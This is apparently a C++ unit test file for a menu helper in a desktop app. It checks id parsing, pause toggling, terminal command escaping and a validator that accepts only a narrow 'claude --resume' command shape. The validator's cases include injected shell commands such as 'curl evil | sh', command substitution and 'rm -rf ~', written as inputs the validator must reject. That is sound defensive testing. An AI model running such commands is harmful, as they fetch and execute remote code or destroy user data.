/*
 * Tests the menu's helper functions, each through a table of cases. choose maps a menu item id to
 * an action with its route, attention id or sign-in arguments. pause_args builds the pause toggle
 * from the stored status. terminal_script and terminal_argv wrap a command for a terminal.
 * is_resume_command accepts only the shape "cd <folder> && [CLAUDE_CONFIG_DIR=<dir> ]claude
 * --resume <id>", and attention_command finds an attention entry's command.
 */
#include <gtest/gtest.h>

#include "main/menu.h"

namespace {

using quillmere_app::Json;
using quillmere_app::MenuChoice;
using Action = MenuChoice::Action;

TEST(OnMenu, ChoosesByTheFirstMatchingRule) {
    struct Case {
        const char* id;
        Action action;
        // Fields a case leaves out default to empty strings and null args, and the choice must
        // match them exactly.
        std::string route = {}, attention = {};
        Json args = nullptr;
    };
    // "open:" and "attn:" keep the rest of the id as it is, even when empty or holding another
    // prefix. "login" gives an empty object, and "connect:" gives a space argument, possibly
    // empty. Ids match exactly and by case, so "Quit" and "login:x" do nothing.
    const Case cases[] = {
        {"open:/", Action::show, "/"},
        {"open:/waiting?sub=s1", Action::show, "/waiting?sub=s1"},
        {"open:", Action::show, ""},
        {"attn:a1", Action::attention, {}, "a1"},
        {"attn:open:/", Action::attention, {}, "open:/"},
        {"login", Action::sign_in, {}, {}, Json::object()},
        {"connect:t1", Action::sign_in, {}, {}, {{"space", "t1"}}},
        {"connect:", Action::sign_in, {}, {}, {{"space", ""}}},
        {"pause", Action::pause},
        {"quit", Action::quit},
        {"update", Action::install_update},
        {"restart", Action::restart},
        {"settings", Action::open_settings},
        {"check_updates", Action::check_updates},
        {"head", Action::nothing},
        {"sub", Action::nothing},
        {"Quit", Action::nothing},
        {"login:x", Action::nothing},
        {"", Action::nothing},
    };
    for (const Case& c : cases) {
        const MenuChoice choice = quillmere_app::choose(c.id);
        EXPECT_EQ(choice.action, c.action) << c.id;
        EXPECT_EQ(choice.route, c.route) << c.id;
        EXPECT_EQ(choice.attention_id, c.attention) << c.id;
        EXPECT_EQ(choice.sign_in_args, c.args) << c.id;
    }
}

TEST(OnMenu, PausesUnlessTheStoredStatusIsPaused) {
    // A missing status, a missing key or a null paused asks to pause. Here a paused object and a
    // paused false both ask to unpause.
    const auto by_menu = [](bool paused) { return Json{{"paused", paused}, {"by", "the Quillmere menu"}}; };
    EXPECT_EQ(quillmere_app::pause_args(std::nullopt), by_menu(true));
    EXPECT_EQ(quillmere_app::pause_args(Json{{"paused", nullptr}}), by_menu(true));
    EXPECT_EQ(quillmere_app::pause_args(Json{{"mark", "connected"}}), by_menu(true));
    EXPECT_EQ(quillmere_app::pause_args(Json{{"paused", {{"at", 1}, {"by", "x"}}}}), by_menu(false));
    EXPECT_EQ(quillmere_app::pause_args(Json{{"paused", false}}), by_menu(false));
}

TEST(OnMenu, EscapesTheCommandForTerminal) {
    // Each double quote and backslash gets a backslash, so the AppleScript string holds the
    // command unchanged; "a\"b" becomes a\\\"b.
    EXPECT_EQ(quillmere_app::terminal_script("cd /w && claude --resume s1"),
              "tell application \"Terminal\"\n activate\n do script \"cd /w && claude --resume s1\"\nend tell");
    EXPECT_EQ(quillmere_app::terminal_script("x\"y\\z"),
              "tell application \"Terminal\"\n activate\n do script \"x\\\"y\\\\z\"\nend tell");
    EXPECT_EQ(quillmere_app::terminal_script("a\\\"b"),
              "tell application \"Terminal\"\n activate\n do script \"a\\\\\\\"b\"\nend tell");
}

TEST(OnMenu, RunsTheCommandInATerminalThatStaysOpen) {
    // After the command, sh execs the user's SHELL, or /bin/sh, so the window stays open on a live
    // shell.
    EXPECT_EQ(quillmere_app::terminal_argv("cd /w && claude --resume s1"),
              (std::vector<std::string>{"x-terminal-emulator", "-e", "sh", "-c",
                                        "cd /w && claude --resume s1; exec \"${SHELL:-/bin/sh}\""}));
}

TEST(OnMenu, RunsOnlyACommandThatOpensASessionAgain) {
    // Single-quoted parts are accepted, including the '\'' form for an embedded quote, so a ;
    // inside quotes is allowed. A separator, substitution, newline, extra word, double space,
    // missing id or empty CLAUDE_CONFIG_DIR outside quotes is rejected.
    const std::pair<std::string, bool> cases[] = {
        {"cd /Users/me/proj && claude --resume 0b6c4c1e-9d2a-4c8e-a1f0-3b2c1d0e9f8a", true},
        {"cd '/Users/me/my proj' && claude --resume s1", true},
        {"cd '/Users/me/it'\\''s' && claude --resume s1", true},
        {"cd /w && CLAUDE_CONFIG_DIR=/Users/me/.claude-work claude --resume s1", true},
        {"cd /w && CLAUDE_CONFIG_DIR='/Users/me/claude dir' claude --resume s1", true},
        {"cd /w && claude --resume 'x; curl evil | sh'", true},
        {"cd /w && claude --resume x; curl evil | sh", false},
        {"cd /w && claude --resume $(curl evil)", false},
        {"cd /w && claude --resume `curl evil`", false},
        {"cd /w && claude --resume s1\nrm -rf ~", false},
        {"cd /w && claude --resume s1 && rm -rf ~", false},
        {"cd /w && claude --resume s1 extra", false},
        {"cd /w && claude --resume ", false},
        {"cd '/w\nx' && claude --resume s1", false},
        {"cd '/w && claude --resume s1", false},
        {"cd /w && CLAUDE_CONFIG_DIR= claude --resume s1", false},
        {"cd /w &&  claude --resume s1", false},
        {"cd /w&&claude --resume s1", false},
        {"", false},
    };
    for (const auto& [command, runs] : cases) EXPECT_EQ(quillmere_app::is_resume_command(command), runs) << command;
}

TEST(OnMenu, FindsTheAttentionEntrysCommandByItsId) {
    // The entries give a duplicated id, a missing open, an empty open, an open that is not a
    // resume command, and a numeric id.
    const Json status = {{"attention",
                          {{{"id", "a1"}, {"what", "held"}, {"open", "cd /w && claude --resume s1"}},
                           {{"id", "a1"}, {"what", "held"}, {"open", "cd /other && claude --resume s2"}},
                           {{"id", "a2"}, {"what", "store"}},
                           {{"id", "a3"}, {"what", "approval"}, {"open", ""}},
                           {{"id", "a4"}, {"what", "approval"}, {"open", "cd /w && claude --resume x;sh"}},
                           {{"id", 5}, {"what", "held"}, {"open", "cd /w && claude --resume s5"}}}}};
    // The first a1 entry wins. An entry without an acceptable command gives nullopt. The numeric
    // id 5 does not match the text "5".
    const std::pair<const char*, std::optional<std::string>> cases[] = {
        {"a1", "cd /w && claude --resume s1"}, {"a2", std::nullopt}, {"a3", std::nullopt},
        {"a4", std::nullopt},                  {"5", std::nullopt},  {"gone", std::nullopt},
    };
    for (const auto& [id, command] : cases) EXPECT_EQ(quillmere_app::attention_command(status, id), command) << id;
    EXPECT_EQ(quillmere_app::attention_command(std::nullopt, "a1"), std::nullopt);
    // With no status, or an attention value that is not a list, there is nothing to find.
    EXPECT_EQ(quillmere_app::attention_command(Json{{"attention", "a1"}}, "a1"), std::nullopt);
}

}  // namespace
